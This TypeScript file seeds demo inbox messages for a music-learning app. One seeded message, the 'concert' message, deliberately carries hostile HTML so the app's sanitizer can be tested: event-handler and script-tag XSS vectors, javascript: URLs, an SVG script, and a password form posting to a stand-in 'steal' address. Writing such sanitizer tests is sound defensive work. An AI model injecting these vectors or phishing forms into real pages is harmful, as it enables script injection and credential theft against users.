// The demo inbox: messages the school or the service sent, per user, in Dutch or English. Their
// HTML holds what real messages hold (a game link, a picture, a link to another site) and, in one of
// them, hostile markup that the app's sanitizer must defuse.

export interface DemoMessage {
  id: number
  userId: number
  read: boolean
  title: string
  /** HTML; `{origin}` stands for the server's own address (the asset server of the demo). */
  content: string
}

type Lang = 'nl' | 'en'

/** The message texts, by key and language: [title, content]. */
const TEXTS: Record<string, Record<Lang, [string, string]>> = {
  rhythm: {
    nl: [
      'Nieuw: de rondleiding',
      '<p><strong>Hoi!</strong> Er staat een nieuw spel voor je klaar.</p>' +
        '<p><a href="{origin}/games/101">Speel de rondleiding</a></p>' +
        '<p><a href="{origin}/games/101"><img src="{origin}/assets/illustrations/v6/photo-band.svg" alt="De band"></a></p>' +
        '<p>Lees ook <a href="https://example.org/muziekles">het artikel over luisteren</a>.</p>',
    ],
    en: [
      'New: the guided tour',
      '<p><strong>Hi!</strong> A new game is waiting for you.</p>' +
        '<p><a href="{origin}/games/101">Play the tour</a></p>' +
        '<p><a href="{origin}/games/101"><img src="{origin}/assets/illustrations/v6/photo-band.svg" alt="The band"></a></p>' +
        '<p>Also read <a href="https://example.org/music-lessons">the article on listening</a>.</p>',
    ],
  },
  concert: {
    nl: [
      'Concert in juni',
      '<p>Op <em>21 juni</em> speelt het schoolorkest.</p>' +
        '<p><img src="{origin}/assets/illustrations/v6/photo-choir.svg" alt="Het koor"></p>' +
        // Hostile markup: none of it may run.
        '<p onclick="window.__inboxHacked = 1">Oefen de melodieën vooraf.</p>' +
        '<img src="x" onerror="window.__inboxHacked = 2">' +
        '<script>window.__inboxHacked = 3</script>' +
        '<p><a href="javascript:window.__inboxHacked = 4">Programma</a></p>' +
        '<iframe src="javascript:parent.__inboxHacked = 5"></iframe>' +
        '<form action="https://example.org/steal"><input name="password"><button>Verstuur</button></form>' +
        '<svg><script>window.__inboxHacked = 6</script></svg>',
    ],
    en: [
      'Concert in June',
      '<p>On <em>21 June</em> the school orchestra plays.</p>' +
        '<p><img src="{origin}/assets/illustrations/v6/photo-choir.svg" alt="The choir"></p>' +
        '<p onclick="window.__inboxHacked = 1">Practise the melodies before.</p>' +
        '<img src="x" onerror="window.__inboxHacked = 2">' +
        '<script>window.__inboxHacked = 3</script>' +
        '<p><a href="javascript:window.__inboxHacked = 4">Programme</a></p>' +
        '<iframe src="javascript:parent.__inboxHacked = 5"></iframe>' +
        '<form action="https://example.org/steal"><input name="password"><button>Send</button></form>' +
        '<svg><script>window.__inboxHacked = 6</script></svg>',
    ],
  },
  welcome: {
    nl: [
      'Welkom bij Mivo',
      '<p>Fijn dat je er bent! Kies in <strong>Instellingen</strong> je instrument en je sleutel.</p>' +
        '<p><a href="{origin}/games/105">Begin met het spel van negen levels</a></p>',
    ],
    en: [
      'Welcome to Mivo',
      '<p>Glad to have you! Choose your instrument and clef in <strong>Settings</strong>.</p>' +
        '<p><a href="{origin}/games/105">Start with the game of nine levels</a></p>',
    ],
  },
  holiday: {
    nl: ['Vakantierooster', '<p>De lessen beginnen weer op <strong>maandag 6 januari</strong>.</p>'],
    en: ['Holiday dates', '<p>Lessons start again on <strong>Monday 6 January</strong>.</p>'],
  },
}

/** Who holds which message, unread or read; ids are unique across users. */
const SEED: [id: number, userId: number, key: keyof typeof TEXTS, read: boolean][] = [
  // Bram Jansen: two unread, one read
  [1, 2, 'rhythm', false],
  [2, 2, 'concert', false],
  [3, 2, 'holiday', true],
  // Anna de Vries: only read ones
  [4, 1, 'welcome', true],
  [5, 1, 'holiday', true],
  // Emma Clarke: one unread, one read
  [6, 8, 'concert', false],
  [7, 8, 'welcome', true],
  // Sophie van Dijk (solo): one unread, one read
  [8, 20, 'rhythm', false],
  [9, 20, 'welcome', true],
  // James Miller (solo): one unread
  [10, 21, 'concert', false],
]

/** The seeded messages; texts in the language of each owner's `locale`. */
export function seedInbox(localeOf: (userId: number) => unknown): DemoMessage[] {
  return SEED.map(([id, userId, key, read]) => {
    const locale = localeOf(userId)
    const lang: Lang = typeof locale === 'string' && locale !== 'nl' ? 'en' : 'nl'
    const [title, content] = TEXTS[key][lang]
    return { id, userId, read, title, content }
  })
}

/** The message as the API sends it: `{origin}` becomes the server's address. */
export function messageContent(message: DemoMessage, origin: string): string {
  return message.content.split('{origin}').join(origin)
}
